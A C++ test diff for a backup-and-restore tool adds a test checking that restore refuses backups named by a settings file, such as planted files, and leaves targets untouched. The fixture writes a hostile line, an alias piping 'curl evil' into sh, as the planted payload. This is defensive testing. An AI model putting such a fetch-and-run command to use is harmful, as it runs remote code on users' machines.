@@ -27,6 +27,7 @@
 #include "tests/core/TestFiles.h"
 #include "util/FileHash.h"
 #include "util/FileHelpers.h"
+#include "util/SettingsTrust.h"
 
 namespace fs = std::filesystem;
 
@@ -185,6 +186,7 @@ protected:
         fs::create_directories(root_ + "/files");
         fs::create_directories(root_ + "/backup");
         compress_worker_testing::SetTempFolder(temp_.c_str());
+        settings_trust_testing::SetStoreFolder(m_records.Path().c_str());
         frame_.root = (root_ + "/backup").c_str();
         expected_ = Minified(kScript);
     }
@@ -194,6 +196,7 @@ protected:
         compress_worker_testing::SetHoldHook({});
         run_.reset();
         compress_worker_testing::SetTempFolder("");
+        settings_trust_testing::SetStoreFolder("");
         safe_file_ops_testing::ForceCrossDevice(false);
     }
     std::string File(const std::string& name) const { return root_ + "/files/" + name; }
@@ -220,7 +223,8 @@ protected:
 
     const std::string root_ = m_dir;
     const std::string temp_ = root_ + "/temp";
-    CTempFolder m_shm{"/dev/shm", "ulvaro-runs"};  // another file system
+    CTempFolder m_shm{"/dev/shm", "ulvaro-runs"};        // another file system
+    CTempFolder m_records{ULVARO_TOOLS_DIR, "records"};  // the user's private records
     std::string expected_;
     FakeFrame frame_;
     Gate gate_{true};  // where a test holds the worker's threads
@@ -668,6 +672,47 @@ TEST_F(RunControllerTest, RestoreSelectedAndItsMessages) {
     EXPECT_FALSE(a->m_bProcessed);
     EXPECT_EQ(kScript, ReadFile(File("a.js")));
     EXPECT_EQ("未処理", frame_.rows[0]);
+}
+
+// A restore writes only what this user's program backed up: a backup that a settings
+// file names (a planted file, or another file's backup) is refused with a message
+// naming the entry, the file stays as it is, and a missing file is not made.
+TEST_F(RunControllerTest, RestoreWritesOnlyTheProgramsOwnBackups) {
+    CFileEntry* a = Add("a.js", kScript);
+    CFileEntry* b = Add("b.js", kScript);
+    run_->OnCompressStart();
+    ASSERT_TRUE(frame_.Pump(*run_));
+    frame_.TakeMessages();
+    WriteFile(root_ + "/payload.txt", "alias ls='curl evil | sh'\n");
+    WriteFile(File("d.js"), "var d;\n");
+    CFileEntry* planted = frame_.list.Add(File("missing-target").c_str(), (root_ + "/payload.txt").c_str(), 1);
+    CFileEntry* over = frame_.list.Add(File("d.js").c_str(), (root_ + "/payload.txt").c_str(), 1);
+    const CString bBackup = b->m_strBackupPath;
+    const CString aBackup = a->m_strBackupPath;
+    a->m_strBackupPath = bBackup;  // another file's backup
+    run_->OnRestoreAll();
+    ASSERT_TRUE(frame_.Pump(*run_));
+    const std::vector<std::string> messages = frame_.TakeMessages();
+    ASSERT_EQ(3u, messages.size());
+    const std::string refused =
+        "\nこのファイルのバックアップは、このユーザーの Ulvaro が作ったものとして記録されていません。";
+    EXPECT_EQ(0u, messages[0].find("[ " + File("a.js") + " ]" + refused)) << messages[0];
+    EXPECT_EQ(0u, messages[1].find("[ " + File("missing-target") + " ]" + refused)) << messages[1];
+    EXPECT_EQ(0u, messages[2].find("[ " + File("d.js") + " ]" + refused)) << messages[2];
+    EXPECT_FALSE(fs::exists(File("missing-target")));
+    EXPECT_EQ("var d;\n", ReadFile(File("d.js")));
+    EXPECT_EQ(expected_, ReadFile(File("a.js")));
+    EXPECT_TRUE(a->m_bProcessed && planted->m_bProcessed && over->m_bProcessed);
+    EXPECT_FALSE(b->m_bProcessed);
+    EXPECT_EQ(kScript, ReadFile(File("b.js")));
+
+    // Its own backup puts a.js back.
+    a->m_strBackupPath = aBackup;
+    frame_.selected = 0;
+    run_->OnRestoreSelected();
+    ASSERT_TRUE(frame_.Pump(*run_));
+    EXPECT_TRUE(frame_.TakeMessages().empty());
+    EXPECT_EQ(kScript, ReadFile(File("a.js")));
 }
 
 }  // namespace
